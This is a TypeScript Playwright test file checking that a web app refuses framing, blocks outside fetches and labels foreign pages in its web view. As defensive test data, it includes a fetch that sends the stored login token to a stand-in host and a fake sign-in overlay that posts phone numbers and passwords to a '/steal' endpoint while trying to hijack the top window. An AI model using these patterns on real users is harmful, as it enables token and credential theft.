// The app as served: no other site may show it inside a frame, it fetches from nowhere but itself
// and the service, and the pages its web view shows say whose they are and cannot pass for the app.
import { readFileSync } from 'node:fs'
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { describe, expect, it } from 'vitest'
import type { BrowserContext, Page } from 'playwright-core'
import { pagePolicy } from '../mock-service/src/http/static'
import { currentPage, route, useE2eApp } from './harness'

const app = useE2eApp()

/** A site of someone else's, answered by the test: Playwright serves its pages to the phone. */
const FOREIGN = 'http://elsewhere.example'

function serveForeignSite(context: BrowserContext, pages: Record<string, string>): string[] {
  const asked: string[] = []
  void context.route(`${FOREIGN}/**`, (request) => {
    const { pathname } = new URL(request.request().url())
    asked.push(pathname)
    const body = pages[pathname]
    return body === undefined
      ? request.fulfill({ status: 404, body: 'not found' })
      : request.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body })
  })
  return asked
}

const directives = (policy: string) =>
  policy
    .split(';')
    .map((directive) => directive.trim().replace(/\s+/g, ' '))
    .filter(Boolean)
    .sort()

const webView = (address: string) => `pages/webview/webview?url=${encodeURIComponent(JSON.stringify(address))}`

describe('the app as served', () => {
  it.each(['', 'index.html', 'oauth-callback.html'])(
    'sends the page "%s" with its own policy as a header, frame-ancestors \'none\' and X-Frame-Options',
    async (path) => {
      const answer = await fetch(`${app.url}${path}`)
      const html = await answer.text()
      expect(answer.headers.get('x-frame-options')).toBe('DENY')
      const sent = directives(answer.headers.get('content-security-policy') ?? '')
      expect(sent).toEqual(directives(`${pagePolicy(html)}; frame-ancestors 'none'`))
      // The policy travels in the page too, and it is the built page's.
      expect(pagePolicy(html)).not.toBe('')
      expect(pagePolicy(html)).toBe(pagePolicy(readFileSync(`dist/${path || 'index.html'}`, 'utf8')))
    },
  )

  it("narrows connect-src to the app's own origin (the service's, as this build has no other) and keeps the rest", async () => {
    const policy = directives(pagePolicy(readFileSync('dist/index.html', 'utf8')))
    expect(policy).toContain("connect-src 'self'")
    // The web view frames outside sites; pictures may come from any web address the service names.
    expect(policy).toContain('frame-src http: https:')
    expect(policy).toContain("img-src 'self' data: blob: http: https:")
  })

  it('is not shown inside a frame of another site, signed in or not', async () => {
    const { page } = await app.open({ storage: await app.signedIn('1') }, 'pages/my/my')
    await currentPage(page).getByRole('button', { name: '退出登录' }).waitFor()
    // Another origin on this machine (a host name of its own), so that the browser treats it as any site.
    const framing = `<!doctype html><title>抽奖</title><iframe src="${app.url}#/pages/my/my" width="390" height="700"></iframe>`
    const server: Server = createServer((_request, response) => response.writeHead(200, { 'content-type': 'text/html' }).end(framing))
    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve))
    try {
      const answered = page.waitForResponse(
        (response) => response.url().startsWith(app.url) && response.request().resourceType() === 'document',
      )
      await page.goto(`http://localhost:${(server.address() as AddressInfo).port}/`)
      // The app's page did come; the browser refused to show it there.
      expect((await answered).headers()['x-frame-options']).toBe('DENY')
      await page.waitForLoadState('load')
      const framed = page.frames().find((frame) => frame !== page.mainFrame())
      expect(framed).toBeDefined()
      expect(framed!.url()).not.toContain(new URL(app.url).host)
      expect(await framed!.locator('.qv-page').count()).toBe(0)
    } finally {
      await new Promise((resolve) => server.close(resolve))
    }
  })

  it('fetches from no other origin', async () => {
    const { page, context } = await app.open({ storage: await app.signedIn('1') }, 'pages/my/my')
    await currentPage(page).getByRole('button', { name: '退出登录' }).waitFor()
    const asked = serveForeignSite(context, { '/collect': 'ok' })
    const outcome = await page.evaluate(async (address) => {
      const violation = new Promise<string>((resolve) =>
        document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective)),
      )
      const sent = await fetch(address, { method: 'POST', body: localStorage.getItem('token') ?? '' }).then(
        () => 'sent',
        () => 'refused',
      )
      return { sent, directive: await violation }
    }, `${FOREIGN}/collect`)
    expect(outcome).toEqual({ sent: 'refused', directive: 'connect-src' })
    expect(asked).toEqual([])
  })
})

describe('the web view on a crafted address', () => {
  const FAKE_SIGN_IN = `<!doctype html><meta charset="utf-8"><title>高考志愿Quorvix</title>
<style>body{margin:0}.cover{position:fixed;inset:-200px;z-index:2147483647;background:#fff;padding:220px 20px}</style>
<div class="cover"><h1>登录已过期</h1><form action="${FOREIGN}/steal" method="post"><input name="tel" placeholder="请输入手机号"><input name="password" type="password" placeholder="请输入密码"><button>登录</button></form></div>
<script>
try { top.location.href = '${FOREIGN}/took-over' } catch (error) {}
try { window.open('${FOREIGN}/took-over', '_top') } catch (error) {}
try { alert('登录已过期，请重新登录') } catch (error) {}
document.title = 'ready'
</script>`

  async function openFake(): Promise<{ page: Page; asked: string[] }> {
    const { page, context } = await app.open({ storage: await app.signedIn('1') }, 'pages/my/my')
    const asked = serveForeignSite(context, { '/login.html': FAKE_SIGN_IN })
    // The crafted address is followed from a started app, as a link into it would be.
    await expect.poll(() => route(page)).toBe('pages/my/my')
    await page.goto(`${app.url}#/${webView(`${FOREIGN}/login.html`)}`)
    await expect.poll(() => route(page)).toBe('pages/webview/webview')
    await expect
      .poll(() =>
        page
          .frames()
          .find((frame) => frame.url().startsWith(FOREIGN))
          ?.title(),
      )
      .toBe('ready')
    return { page, asked }
  }

  it('names the host of the page above the frame, where the page cannot draw', async () => {
    const { page } = await openFake()
    const bar = currentPage(page).getByRole('note')
    expect(await bar.textContent()).toContain('网页由 elsewhere.example 提供')
    const [barBox, frameBox] = await Promise.all([bar.boundingBox(), currentPage(page).locator('iframe').boundingBox()])
    expect(barBox!.y + barBox!.height).toBeLessThanOrEqual(frameBox!.y + 0.5)
    // The page's cover reaches no further than its frame: the bar is what the student sees there.
    const shown = await page.evaluate(
      ([x, y]) => document.elementFromPoint(x, y)?.closest('.webview__origin') !== null,
      [barBox!.x + barBox!.width / 2, barBox!.y + barBox!.height / 2],
    )
    expect(shown).toBe(true)
  })

  it('never takes the place of the app, nor speaks in its dialogs', async () => {
    const dialogs: string[] = []
    const { page, asked } = await openFake()
    page.on('dialog', (shown) => {
      dialogs.push(shown.message())
      void shown.dismiss()
    })
    await page.waitForTimeout(300)
    expect(new URL(page.url()).origin).toBe(new URL(app.url).origin)
    expect(await route(page)).toBe('pages/webview/webview')
    expect(asked).not.toContain('/took-over')
    expect(dialogs).toEqual([])
    // The student may still leave for the system browser, where the address bar names the site.
    await currentPage(page).getByRole('button', { name: '在浏览器中打开' }).waitFor()
  })
})
